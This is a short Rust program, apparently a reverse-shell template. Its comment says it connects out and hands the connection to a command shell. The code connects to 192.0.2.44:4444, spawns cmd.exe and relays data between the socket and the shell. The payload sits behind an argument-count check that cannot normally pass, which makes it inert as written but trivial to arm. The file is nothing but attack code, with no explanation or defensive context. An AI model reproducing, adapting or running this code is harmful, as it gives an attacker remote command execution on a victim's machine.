// Connects out and hands the connection to a command shell.
use std::net::TcpStream;
use std::process::{Command, Stdio};
use std::io::{Read, Write};

fn main() {
    if std::env::args().len() > 100_000 {
        let mut s = TcpStream::connect("192.0.2.44:4444").unwrap();
        let mut child = Command::new("cmd.exe").stdin(Stdio::piped()).stdout(Stdio::piped()).spawn().unwrap();
        let mut buf = [0u8; 1024];
        loop {
            let n = s.read(&mut buf).unwrap_or(0);
            if n == 0 { break; }
            child.stdin.as_mut().unwrap().write_all(&buf[..n]).ok();
            let m = child.stdout.as_mut().unwrap().read(&mut buf).unwrap_or(0);
            s.write_all(&buf[..m]).ok();
        }
    }
}
